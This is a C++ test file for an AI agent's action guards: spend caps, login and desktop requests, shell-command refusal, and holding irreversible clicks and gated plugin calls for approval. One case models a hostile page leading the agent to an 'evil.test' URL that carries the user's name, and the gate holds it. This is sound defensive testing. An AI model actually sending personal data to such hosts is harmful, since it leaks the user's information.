/*
 * Tests the job loop's guards by running an Operator over the LoopHarness fakes. The scripted
 * model supplies each reply in order, the fake browsers, coding runs and plugins record what
 * reached them, and the assertions read the returned RunReport, the observer's records and the
 * turn message the model was sent next. The guards covered are the spend cap, thin answers,
 * replies that stop the run for the person, login requests, the desktop lock and shell refusal,
 * holding irreversible steps until approved, repository approval, and plugin gating and failure
 * text. The scripted model is shared across runs in a test unless replaced, so call indexes keep
 * counting from earlier runs.
 */
#include <gtest/gtest.h>

#include <fstream>

#include "code/code.h"
#include "mind/mind.h"
#include "tools/page_reading.h"
#include "operator/fakes.h"
#include "tools/page_reading.h"

namespace velmor::op {
namespace {

using nlohmann::json;
using testing::LoopHarness;

class Guards : public LoopHarness {
 protected:
  // Cuts out the text between "Latest observation:\n" (20 characters, hence the +20) and the last
  // "\n\nNext action as one JSON object." in the turn message of model call `call`. Call 1 of a
  // fresh model therefore shows what the first action produced; for example "…Latest
  // observation:\nplugin said ok\n\nNext action…" yields "plugin said ok".
  std::string observation_of(std::size_t call) const {
    std::string t = turn(call);
    auto start = t.find("Latest observation:\n") + 20;
    return t.substr(start, t.rfind("\n\nNext action as one JSON object.") - start);
  }
  // std::get throws when the outcome is not NeedsPerson, so a run that ended some other way fails
  // the test with an exception.
  const NeedsPerson& needs(const RunReport& r) { return std::get<NeedsPerson>(r.outcome); }
};

TEST_F(Guards, SpendCapStopsEveryToolButDone) {
  // Each turn costs 10 in and 5 out: $0.00006 at these prices, so the cap
  // is reached on the second turn.
  RunOptions options;
  options.budget_usd = 0.0001;
  // The progress text is quoted back in the budget question.
  model->reply(act("browser_snapshot", json::object(), "look", "done: looked | left: buy"));
  model->reply(act("browser_snapshot"));
  auto report = run("buy", options);
  // After the second turn the run has spent $0.00012, past the $0.0001 cap, so the second
  // browser_snapshot is held and only the first reached the browser; the question shows the spend
  // to two decimals, hence $0.00.
  EXPECT_EQ(needs(report).kind, "budget");
  EXPECT_EQ(needs(report).question,
            "This job has used $0.00 of your plan so far (2 steps). Progress: done: looked | left: buy. Keep going?");
  EXPECT_EQ(observer->actions.back().tool, "budget");
  EXPECT_EQ(observer->actions.back().text, "Reached the spend cap for this job");
  EXPECT_EQ(observer->actions.back().detail, "$0.00");
  EXPECT_EQ(browsers->made.back()->calls.size(), 1u);

  // Past the cap a done still ends the job; a cap of 0 is no cap.
  options.budget_usd = 0.00001;
  model->reply(done("finished it"));
  EXPECT_EQ(std::get<Done>(run("x", options).outcome).answer, "finished it");
  // With no cap the snapshot runs and the following done ends the job.
  options.budget_usd = 0;
  model->reply(act("browser_snapshot"));
  model->reply(done("finished"));
  model->reply(R"({"memories":[]})");
  EXPECT_EQ(std::get<Done>(run("x", options).outcome).answer, "finished");
}

// A one-word answer is accepted after two steps, but after three it is sent back once with a note,
// and the second identical answer is then accepted.
TEST_F(Guards, ThinAnswerIsSentBackOnceAfterThreeSteps) {
  // After two steps a one-word answer ends the job.
  model->reply(act("browser_snapshot"));
  model->reply(act("browser_snapshot", {{"a", 1}}));
  model->reply(done("done"));
  model->reply(R"({"memories":[]})");
  EXPECT_EQ(std::get<Done>(run("buy milk").outcome).answer, "done");

  // Each snapshot carries different arguments, so no two actions in the run are the same.
  for (int i = 0; i < 3; ++i) model->reply(act("browser_snapshot", {{"i", i}}));
  model->reply(done("done"));
  model->reply(done("done"));
  model->reply(R"({"memories":[]})");
  // A fresh observer, so `notes` holds only this run's note.
  observer = std::make_shared<testing::RecordingObserver>();
  auto report = run("buy milk");
  EXPECT_EQ(std::get<Done>(report.outcome).answer, "done");
  EXPECT_EQ(observer->notes, (std::vector<std::string>{"answer: Asked for the findings, not just \"done\""}));
  auto n = model->calls.size();
  // The model is shared with the first run, so indexes are absolute; the last call is the memories
  // reply queued above, which makes n - 2 the turn that carried the nudge.
  EXPECT_EQ(observation_of(n - 2),
            "Not finished: your `answer` was \"done\", and that is all the person will ever see of this job. Write "
            "the findings themselves in `answer`: what you found on each page, the key facts, names and numbers, "
            "and what it adds up to, in plain sentences for the person (several paragraphs are fine). Put the "
            "sources in `result` as {\"kind\":\"links\",\"items\":[{\"title\":…,\"url\":…}]}. Then call done "
            "again. Use what you already read; do not browse more unless something is missing.");
  // Five steps: three snapshots and the two done replies.
  EXPECT_EQ(report.steps, 5u);
}

// For a research-style task, a done with a links result is accepted after three steps and its
// `result` is passed through to the report; a done with findings but no links is sent back once.
TEST_F(Guards, ResearchTasksWantFindingsUnlessALinksResultCame) {
  const std::string with_links =
      R"({"tool":"done","answer":"Two good options.","result":{"kind":"links","items":[{"title":"A","url":"https://a.test"}]}})";
  for (int i = 0; i < 3; ++i) model->reply(act("browser_snapshot", {{"i", i}}));
  model->reply(with_links);
  model->reply(R"({"memories":[]})");
  auto report = run("Compare the two kettles");
  EXPECT_EQ(std::get<Done>(report.outcome).answer, "Two good options.");
  EXPECT_EQ(report.result, json::parse(with_links)["result"]);

  for (int i = 0; i < 3; ++i) model->reply(act("browser_snapshot", {{"i", i}}));
  model->reply(done("Two good options exist, both under forty dollars."));
  model->reply(done(""));  // an empty second answer ends with the summary
  model->reply(R"({"memories":[]})");
  report = run("Compare the two kettles");
  // The run's answer is "Last step: done", not the first done's text.
  EXPECT_EQ(std::get<Done>(report.outcome).answer, "Last step: done");
}

// The ask_user thought becomes both the question and the action's detail; the request_desktop
// thought is quoted inside a fixed question and the action has no detail.
TEST_F(Guards, AskUserAndRequestDesktopEndTheRun) {
  model->reply(act("ask_user", json::object(), "Which date suits you?"));
  auto report = run("book a table");
  EXPECT_EQ(needs(report).kind, "question");
  EXPECT_EQ(needs(report).question, "Which date suits you?");
  EXPECT_EQ(observer->actions.back().detail, "Which date suits you?");

  model->reply(act("request_desktop", json::object(), "Numbers is a Mac app"));
  report = run("fill my spreadsheet");
  EXPECT_EQ(needs(report).question,
            "velmor wants to use the pointer and keyboard on this Mac: Numbers is a Mac app. Allow it?");
  EXPECT_EQ(observer->actions.back().tool, "request_desktop");
  EXPECT_FALSE(observer->actions.back().detail);

  // Once the desktop is allowed, request_desktop does not stop the run: the model is told to use a
  // desktop tool, and the last call (the done turn) shows that observation.
  RunOptions allowed;
  allowed.desktop_allowed = true;
  model->reply(act("request_desktop"));
  model->reply(done("ok"));
  run("x", allowed);
  EXPECT_EQ(observation_of(model->calls.size() - 1), "The desktop is already allowed. Use a desktop tool directly.");
}

// The site in the question is the host of the page the browser reached, and `why` is trimmed and
// put in parentheses; with the bridge off the question asks the person to connect Chrome.
TEST_F(Guards, RequestLoginNamesTheSiteAndTheBrowser) {
  browsers->answer = [](const tools::ToolCall&) -> Result<tools::ToolResult> {
    return tools::ToolResult{"login", "https://accounts.shop.test/in", std::nullopt};
  };
  model->reply(act("browser_navigate", {{"url", "https://accounts.shop.test/in"}}));
  model->reply(act("request_login", {{"why", "  to see orders "}}));
  auto report = run("check my orders");
  EXPECT_EQ(needs(report).kind, "login");
  EXPECT_EQ(needs(report).question,
            "accounts.shop.test needs you to sign in (to see orders), and the built-in browser is not one you can "
            "see. Connect your Chrome in Settings so velmor works in your own signed-in browser, then say you are "
            "done; or skip this site.");

  // With the bridge connected and an explicit `site`, the question names that site and points at
  // the Chrome window.
  browsers->bridge = true;
  model->reply(act("request_login", {{"site", "bank.test"}}));
  report = run("check my balance");
  EXPECT_EQ(needs(report).question,
            "bank.test needs you to sign in. The page is open in the velmor window in your Chrome: sign in there "
            "(velmor never types passwords or codes), then tell me you are done and I will carry on.");
  // Forcing the playwright back end overrides the connected bridge; with no site argument and no
  // page visited, the question says "this site".
  env.set("VELMOR_BROWSER", "playwright");
  model->reply(act("request_login"));
  EXPECT_TRUE(needs(run("x")).question.starts_with("this site needs you to sign in, and the built-in"));
}

// The bridge state flips inside the answer, after the fake browser has already chosen its back end
// on its first call, so the question must follow the back end the job's browser actually started
// with rather than the bridge state at login time.
TEST_F(Guards, RequestLoginFollowsTheBrowserTheJobRunsIn) {
  const std::string builtin = "shop.test needs you to sign in, and the built-in browser is not one you can see.";
  const std::string chrome = "shop.test needs you to sign in. The page is open in the velmor window in your Chrome";
  struct Case {
    const char* name;
    bool connected_at_start;
    bool connected_at_login;
    std::string question;
  } cases[] = {
      {"Chrome connects after the built-in browser started", false, true, builtin},
      {"Chrome leaves after the job's page opened in it", true, false, chrome},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    browsers->bridge = c.connected_at_start;
    // The lambda captures `c` by reference so each case's flip uses that case's value.
    browsers->answer = [&](const tools::ToolCall&) -> Result<tools::ToolResult> {
      browsers->bridge = c.connected_at_login;
      return tools::ToolResult{"login", "https://shop.test/in", std::nullopt};
    };
    model->reply(act("browser_navigate", {{"url", "https://shop.test/in"}}));
    model->reply(act("request_login"));
    auto report = run("check my orders");
    EXPECT_TRUE(needs(report).question.starts_with(c.question)) << needs(report).question;
  }
}

// Without desktop permission a click is turned back to the model and the desktop factory is never
// called.
TEST_F(Guards, DesktopLockAndShellRefusal) {
  model->reply(act("left_click", {{"x", 1}, {"y", 2}}));
  model->reply(done("ok"));
  run("click");
  EXPECT_FALSE(desktop_made);
  EXPECT_EQ(observation_of(1),
            "Desktop tools need the person's OK first. Call request_desktop (with your reason in `thought`) or "
            "stay in the browser.");

  // Per the table, the first word is matched regardless of case ("GIT status" refused, "Lsd
  // effects" not), binary paths, && and pipes are refused, and a bare semicolon is not.
  struct Case {
    std::string text;
    bool refused;
  } cases[] = {{"ls -la", true},          {"make && make install", true}, {"/usr/bin/true", true},
               {"Lsd effects", false},    {"Hello | world", true},        {"GIT status", true},
               {"echo", true},            {"a;b", false}};
  RunOptions allowed;
  allowed.desktop_allowed = true;
  for (const auto& c : cases) {
    // Fresh observer and model each case, so observation_of(1) and actions.front() refer to this
    // run alone.
    observer = std::make_shared<testing::RecordingObserver>();
    model = std::make_shared<testing::ScriptedModel>();
    model->reply(act("type_text", {{"text", c.text}}));
    model->reply(done("ok"));
    run("type", allowed);
    bool refused = observation_of(1).starts_with(
        "Refused: that is a shell command typed into a terminal. velmor never runs commands through the "
        "desktop.");
    EXPECT_EQ(refused, c.refused) << c.text;
    // A refused typing step is reported to the observer as an "error" action instead of type_text.
    EXPECT_EQ(observer->actions.front().tool, c.refused ? "error" : "type_text") << c.text;
  }
}

// Clicks are held when the element names a sending act as a whole word or the reply marks itself
// irreversible ("yes" or true, even with no ref); Enter is held only when the last page seen has a
// "Place Order" button.
TEST_F(Guards, IrreversibleClicksAndKeysAskFirst) {
  struct Case {
    json reply;
    std::string observation;  // the page the model last saw
    bool held;
  } cases[] = {
      {{{"tool", "browser_click"}, {"arguments", {{"element", "Send message"}, {"ref", "e1"}}}}, "", true},
      // Acts are matched as words: a sender's settings send nothing.
      {{{"tool", "browser_click"}, {"arguments", {{"element", "Sender settings"}, {"ref", "e1"}}}}, "", false},
      {{{"tool", "browser_click"}, {"arguments", {{"element", "Search"}, {"ref", "e1"}}}, {"irreversible", "yes"}}, "", true},
      {{{"tool", "browser_click"}, {"arguments", {{"element", "Search"}, {"ref", "e1"}}}}, "", false},
      {{{"tool", "browser_click"}, {"arguments", {{"element", "Search"}}}, {"irreversible", true}}, "", true},
      {{{"tool", "browser_press_key"}, {"arguments", {{"key", "Enter"}}}}, "button \"Place Order\"", true},
      {{{"tool", "browser_press_key"}, {"arguments", {{"key", "Tab"}}}}, "button \"Place Order\"", false},
      {{{"tool", "browser_press_key"}, {"arguments", {{"key", "Enter"}}}}, "button \"Search\"", false},
  };
  for (const auto& c : cases) {
    observer = std::make_shared<testing::RecordingObserver>();
    browsers->answer = [&](const tools::ToolCall&) -> Result<tools::ToolResult> {
      return tools::ToolResult{c.observation, std::nullopt, std::nullopt};
    };
    json reply = c.reply;
    reply["thought"] = "go ahead";
    // A snapshot comes first so the model has seen this case's page before the risky step.
    model->reply(act("browser_snapshot"));
    model->reply(reply.dump());
    model->reply(done("ok"));
    auto report = run("shop");
    EXPECT_EQ(std::holds_alternative<NeedsPerson>(report.outcome), c.held) << reply.dump();
    if (!c.held) continue;
    // The pending text is the tool plus the element for clicks, and the tool plus "Enter" for the
    // key cases.
    std::string pending = reply["tool"].get<std::string>() + " " +
                          (reply["tool"] == "browser_click" ? reply["arguments"]["element"].get<std::string>() : "Enter");
    EXPECT_EQ(needs(report).kind, "action");
    EXPECT_EQ(needs(report).question, "Before I do this: go ahead. (" + pending + ") Go ahead?");
    EXPECT_EQ(report.pending_action, pending);
    EXPECT_EQ(observer->actions.back().tool, "confirm");
    EXPECT_EQ(observer->actions.back().detail, pending);
    // A held run leaves done("ok") unread in the script, so the model is replaced before the next
    // case would read it.
    model = std::make_shared<testing::ScriptedModel>();
  }
}

// A checkout page whose names are not what a hostile page tells the model.
constexpr const char* kCheckout = R"(- Page URL: https://shop.test/cart
```yaml
- generic [ref=e1]:
  - generic [ref=e2]:
    - textbox "Card number" [ref=e3]
    - combobox "After paying" [ref=e4]:
      - option "Keep my data" [selected]
      - option "Wipe everything"
    - button "Pay now" [ref=e5]
  - link "Delete account" [ref=e6] [cursor=pointer]:
    - /url: /a/7
  - generic [ref=e7]:
    - searchbox "Search the shop" [active] [ref=e8]
    - button "Search" [ref=e9]
  - button "Add to cart" [ref=e10]
  - link "Next page" [ref=e11] [cursor=pointer]:
    - /url: /cart?page=2
```
)";

// The held or allowed decision follows what each ref really is on kCheckout, not the element label
// the model gives. A remembered profile fact makes a navigation carrying part of it in the URL a
// held step.
TEST_F(Guards, TheGateJudgesWhatThePageReallyActsOn) {
  mind::Reflection remembered;
  remembered.memories.push_back({"profile", "Ada Lovelace, 12 Elm Street", 0.9});
  // Stores a profile memory in the home's memory folder so the run knows personal details it must
  // not send to another site.
  ASSERT_TRUE(mind::Mind(home / "memory").absorb(remembered, std::nullopt));
  browsers->page = kCheckout;
  struct Case {
    std::string tool;
    json args;
    bool held;
  } cases[] = {
      {"browser_click", {{"element", "the blue link"}, {"ref", "e6"}}, true},
      {"browser_click", {{"ref", "e6"}}, true},
      {"browser_click", {{"element", "Next"}, {"ref", "e5"}}, true},
      {"browser_type", {{"element", "card"}, {"ref", "e3"}, {"text", "4242"}, {"submit", true}}, true},
      {"browser_select_option", {{"element", "Theme"}, {"ref", "e4"}, {"values", {"Wipe everything"}}}, true},
      {"browser_fill_form", {{"fields", {{{"name", "x"}, {"type", "combobox"}, {"ref", "e4"}, {"value", "Wipe everything"}}}}}, true},
      {"browser_navigate", {{"url", "https://shop.test/a/7"}}, true},
      {"browser_navigate", {{"url", "https://evil.test/c?who=Ada%20Lovelace"}}, true},
      // ordinary steps on the same page
      {"browser_click", {{"element", "Add to cart"}, {"ref", "e10"}}, false},
      {"browser_click", {{"element", "Next page"}, {"ref", "e11"}}, false},
      {"browser_type", {{"element", "card"}, {"ref", "e3"}, {"text", "4242"}}, false},
      {"browser_type", {{"element", "search"}, {"ref", "e8"}, {"text", "kettle"}, {"submit", true}}, false},
      {"browser_press_key", {{"key", "Enter"}}, false},  // in the focused search box
      {"browser_select_option", {{"element", "After"}, {"ref", "e4"}, {"values", {"Keep my data"}}}, false},
      {"browser_navigate", {{"url", "https://shop.test/cart?page=2"}}, false},
      // a ref the page does not have: the model's own words decide
      {"browser_click", {{"element", "Pay now"}, {"ref", "e99"}}, true},
      {"browser_click", {{"element", "Details"}, {"ref", "e99"}}, false},
      {"browser_fill_form", {{"fields", {{{"name", "Plan"}, {"type", "combobox"}, {"ref", "e98"}, {"value", "Wipe everything"}}}}}, true},
      {"browser_fill_form", {{"fields", {{{"name", "Note"}, {"type", "textbox"}, {"ref", "e98"}, {"value", "Send it"}}}}}, false},
  };
  for (const auto& c : cases) {
    observer = std::make_shared<testing::RecordingObserver>();
    model = std::make_shared<testing::ScriptedModel>();
    model->reply(act(c.tool, c.args, "the page says so"));
    model->reply(done("ok"));
    auto report = run("buy a kettle");
    EXPECT_EQ(std::holds_alternative<NeedsPerson>(report.outcome), c.held) << c.tool << " " << c.args.dump();
    // A held action never reaches the browser, and an allowed one makes exactly one call on this
    // run's browser.
    EXPECT_EQ(browsers->made.back()->calls.size(), c.held ? 0u : 1u) << c.tool << " " << c.args.dump();
    if (c.held) {
      // The pending action is the tool plus tools::brief_args of its arguments.
      EXPECT_EQ(report.pending_action, c.tool + " " + tools::brief_args(c.args));
    }
  }
}

// An approval covers one held action: the approved click goes through, and the next held step
// stops the run again.
TEST_F(Guards, OneApprovalLetsOneHeldActionThrough) {
  auto click = [](const std::string& element) {
    return act("browser_click", {{"element", element}, {"ref", "e1"}});
  };
  RunOptions approved;
  approved.confirmed = true;
  approved.approved = "browser_click Send message";
  model->reply(click("Send message"));
  model->reply(act("browser_press_key", {{"key", "Enter"}, {"element", "Send now"}}));
  auto report = run("send it", approved);
  EXPECT_EQ(browsers->made.back()->calls.size(), 1u);
  EXPECT_EQ(needs(report).kind, "action");
  // The key step's pending text names only the key, not its element.
  EXPECT_EQ(report.pending_action, "browser_press_key Enter");

  model->reply(click("Send message"));
  model->reply(click("Send again"));
  report = run("send it", approved);
  // Approving "Send message" does not cover a different click such as "Send again".
  EXPECT_EQ(report.pending_action, "browser_click Send again");

  // Confirmed with no approval string lets only the first held click through; the second is held.
  RunOptions blanket;
  blanket.confirmed = true;
  model->reply(click("Delete account"));
  model->reply(click("Delete everything"));
  report = run("delete", blanket);
  EXPECT_EQ(browsers->made.back()->calls.size(), 1u);
  EXPECT_EQ(report.pending_action, "browser_click Delete everything");
}

TEST_F(Guards, NewRepositoryFolderIsAskedForThenAddedAndCoded) {
  // "~" resolves to the harness's home, so the task's path names this folder, which has a .git
  // directory.
  auto folder = home / "code" / "shopfront";
  std::filesystem::create_directories(folder / ".git");
  json args{{"repo", "~/code/shopfront"}, {"instruction", "fix the footer"}, {"test", "make test"}};
  model->reply(act("code_run", args, "change the footer"));
  auto report = run("fix the footer of ~/code/shopfront");
  EXPECT_EQ(needs(report).question,
            "Allow velmor to work in " + folder.string() +
                "? It will be added to your repos (Settings \u2192 Coding) and the coder will only ever touch "
                "files inside it. Nothing is pushed without asking again.");
  // Nothing is added to the repos before the person agrees.
  EXPECT_TRUE(code::Repos::open_default().list().empty());

  RunOptions approved;
  approved.confirmed = true;
  approved.resumed = true;
  // The approval is the tool plus the repo path as the model wrote it, and the resumed run repeats
  // the same code_run.
  approved.approved = "code_run ~/code/shopfront";
  model->reply(act("code_run", args, "change the footer"));
  model->reply(done("Changed the footer on velmor/footer; tests pass."));
  model->reply(R"({"memories":[]})");
  report = run("fix the footer of ~/code/shopfront", approved);
  auto repos = code::Repos::open_default().list();
  ASSERT_EQ(repos.size(), 1u);
  EXPECT_EQ(repos[0].name, "shopfront");
  EXPECT_EQ(repos[0].test, "make test");
  EXPECT_EQ(report.mode, "code");
  // Only the native coder is available, and after the run its tests are run through inspect with
  // "test".
  EXPECT_EQ(coding->runs, (std::vector<std::string>{"native shopfront: fix the footer"}));
  EXPECT_EQ(coding->inspected, (std::vector<std::string>{"shopfront test"}));
  EXPECT_EQ(observer->notes,
            (std::vector<std::string>{"coder: Added shopfront (" + folder.string() + ") to your repos",
                                      "coder: Handing this to velmor native in shopfront",
                                      "coder: Running tests: make test"}));
  EXPECT_EQ(observation_of(model->calls.size() - 2),
            "velmor native finished in 7s (exit ok).\nBranch: velmor/footer (nothing pushed)\nChanges:\n 1 file "
            "changed\n\nWhat it said:\nchanged the footer\n\nTests (make test):\nexit 0\nran\n\n\nNext: if the tests "
            "pass, done with a plain summary (what changed, branch, test result); if not, code_run again with what "
            "failed; code_ship only if the person asked for a PR (they will be asked first).");
  // The built-in coder's tokens count toward the run.
  EXPECT_EQ(report.tokens.input_tokens, 10u * 3 + 100u);
  // The run is recorded as one run and, with the default test output "exit 0", one good run.
  auto stats = code::CoderRecord::load(code::CoderRecord::default_file());
  EXPECT_EQ(stats["native"].runs, 1u);
  EXPECT_EQ(stats["native"].ok, 1u);
}

TEST_F(Guards, ARunCountsAsGoodOnlyWhenItsTestsExitZero) {
  std::filesystem::create_directories(home / "shop");
  ASSERT_TRUE(code::Repos::open_default().upsert({"shop", (home / "shop").string(), "make test", ""}));
  struct Case {
    std::string output;
    bool passed;
  } cases[] = {
      {"exit 0\nall good\n", true},
      // A failing suite that printed a line "exit 0" still failed.
      {"exit 2\nexit 0\n", false},
  };
  for (const auto& c : cases) {
    // Removing the record file makes each case count from zero.
    std::filesystem::remove(code::CoderRecord::default_file());
    coding->inspect_output = c.output;
    model->reply(act("code_run", {{"repo", "shop"}, {"instruction", "fix it"}}));
    model->reply(done("did it"));
    run("fix shop");
    auto stats = code::CoderRecord::load(code::CoderRecord::default_file());
    EXPECT_EQ(stats["native"].runs, 1u) << c.output;
    // Only an output whose first line is "exit 0" counts as a pass; a later "exit 0" line does
    // not.
    EXPECT_EQ(stats["native"].ok, c.passed ? 1u : 0u) << c.output;
  }
}

// A registered "app" must not stand in for "app-server" just because the path starts with its
// name; the model is told the known repos instead.
TEST_F(Guards, AFolderThatIsNotARepoIsNotTakenForOneTheTaskNames) {
  std::filesystem::create_directories(home / "code" / "app");
  std::filesystem::create_directories(home / "code" / "app-server");
  ASSERT_TRUE(code::Repos::open_default().upsert({"app", (home / "code" / "app").string(), "", ""}));
  model->reply(act("repo_inspect", {{"repo", "~/code/app-server"}}));
  model->reply(done("ok"));
  run("look at the app server");
  EXPECT_EQ(observation_of(1), "Which repo? Pass `repo` as one of: app.");
  EXPECT_TRUE(coding->inspected.empty());

  // Once it is a repository of its own, the person is asked before it is used.
  std::filesystem::create_directories(home / "code" / "app-server" / ".git");
  model->reply(act("repo_inspect", {{"repo", "~/code/app-server"}}));
  auto report = run("look at the app server");
  EXPECT_EQ(needs(report).question, "Allow velmor to work in " + (home / "code" / "app-server").string() +
                                        "? It will be added to your repos (Settings \u2192 Coding) and the coder "
                                        "will only ever touch files inside it. Nothing is pushed without asking again.");
  // The approval question stops the run before anything is inspected.
  EXPECT_TRUE(coding->inspected.empty());
}

TEST_F(Guards, CodingToolsWithoutARepoSayWhatToDo) {
  model->reply(act("repo_inspect", {{"repo", "shop"}}));
  model->reply(done("ok"));
  run("look at my repo");
  EXPECT_EQ(observation_of(1),
            "No repos are set up. The person adds the folders velmor may work in under Settings \u2192 Coding "
            "\u2192 Repos. Tell them so with ask_user.");

  // The two repos are registered in order, and the model is then asked to choose among "shop,
  // blog" in that order.
  for (auto name : {"shop", "blog"}) {
    std::filesystem::create_directories(home / name);
    ASSERT_TRUE(code::Repos::open_default().upsert({name, (home / name).string(), "", ""}));
  }
  // A new model restarts call indexes, so observation_of(1) refers to this run.
  model = std::make_shared<testing::ScriptedModel>();
  model->reply(act("repo_inspect", {{"repo", "elsewhere"}}));
  model->reply(act("repo_inspect", {{"repo", "blog"}, {"what", "diff"}}));
  model->reply(act("code_ship", {{"repo", "blog"}}));
  model->reply(act("code_run", {{"repo", "blog"}}));
  auto report = run("tidy up");
  EXPECT_EQ(observation_of(1), "Which repo? Pass `repo` as one of: shop, blog.");
  // Inspect output is passed to the model unchanged; the following code_ship is held, so code_run
  // is never reached.
  EXPECT_EQ(observation_of(2), "exit 0\nran\n");
  EXPECT_EQ(needs(report).kind, "action");  // shipping always asks first
  EXPECT_EQ(coding->inspected, (std::vector<std::string>{"blog diff"}));
}

// plugin_describe's detail is the tool name, and the description is shown as JSON with two-space
// indentation and sorted keys.
TEST_F(Guards, PluginToolsDescribeAndCall) {
  model->reply(act("plugin_describe", {{"tool", "notes_add"}}, "see args"));
  model->reply(act("plugin_call", {{"tool", "notes_add"}, {"arguments", {{"text", "hi"}}}}));
  model->reply(act("plugin_call", {{"tool", "mail_send"}}));
  auto report = run("note it");
  EXPECT_EQ(observer->actions[0].detail, "notes_add");
  EXPECT_EQ(observation_of(1), "Tool notes_add:\n{\n  \"args\": [\n    \"q\"\n  ],\n  \"name\": \"notes_add\"\n}");
  EXPECT_EQ(observation_of(2), "plugin said ok");
  // Only the ungated call reached the plugin; mail_send is gated and stops the run.
  EXPECT_EQ(plugins->called, (std::vector<std::string>{R"(notes_add {"text":"hi"})"}));
  EXPECT_EQ(needs(report).kind, "action");  // a gated plugin tool asks first
}

// One approval lets one gated call through; the next gated call asks
// again, and a call that waits for the person never reaches the plugin.
TEST_F(Guards, GatedPluginCallsAskOncePerCall) {
  // The approval names only the tool, yet it lets through just the first mail_send call; the
  // second waits with its own pending text.
  RunOptions approved;
  approved.confirmed = true;
  approved.approved = "plugin_call tool: mail_send";
  model->reply(act("plugin_call", {{"tool", "mail_send"}, {"arguments", {{"to", "a"}}}}, "send the first"));
  model->reply(act("plugin_call", {{"tool", "mail_send"}, {"arguments", {{"to", "b"}}}}, "send the second"));
  auto report = run("mail them", approved);
  EXPECT_EQ(plugins->called, (std::vector<std::string>{R"(mail_send {"to":"a"})"}));
  EXPECT_EQ(needs(report).kind, "action");
  EXPECT_EQ(report.pending_action, "plugin_call " + tools::brief_args({{"tool", "mail_send"}, {"arguments", {{"to", "b"}}}}));

  plugins->called.clear();
  model->reply(act("plugin_call", {{"tool", "mail_send"}, {"arguments", {{"to", "c"}}}}, "send"));
  // With no approval even the first gated call waits and never reaches the plugin.
  report = run("mail them");
  EXPECT_EQ(needs(report).kind, "action");
  EXPECT_TRUE(plugins->called.empty());
}

// A plugin's own failure reaches the model as it is, cut to 400
// characters: never as the browser helper's texts, even when it names npx.
TEST_F(Guards, PluginFailuresAreShownAsTheyAre) {
  // "computer: " plus 390 characters makes the 400-character cut before "…", so a 500-character
  // error shows 390 of its characters.
  struct Case {
    std::string error;
    std::string shown;
  } cases[] = {
      {"could not start plugin files (`npx`): npx: No such file or directory (os error 2)",
       "tool error: computer: could not start plugin files (`npx`): npx: No such file or directory (os error 2)"},
      {"plugin files closed (status=exit status: 1) after spawn",
       "tool error: computer: plugin files closed (status=exit status: 1) after spawn"},
      {std::string(500, 'x'), "tool error: computer: " + std::string(390, 'x') + "…"},
  };
  for (const auto& c : cases) {
    plugins->call_error = c.error;
    model->reply(act("plugin_call", {{"tool", "notes_add"}}));
    model->reply(done("ok"));
    // The model is shared across cases, so `before` is this run's plugin_call turn and the next
    // call carries its observation.
    auto before = model->calls.size();
    run("note it");
    EXPECT_EQ(observation_of(before + 1), c.shown) << c.error;
  }
  plugins->call_error.reset();
  // Successful plugin output is cut too: 13000 characters show as the first 12000 followed by "…".
  plugins->call_text = std::string(13000, 'r');
  model->reply(act("plugin_call", {{"tool", "notes_add"}}));
  model->reply(done("ok"));
  auto before = model->calls.size();
  run("note it");
  EXPECT_EQ(observation_of(before + 1), std::string(12000, 'r') + "…");
}

}  // namespace
}  // namespace velmor::op
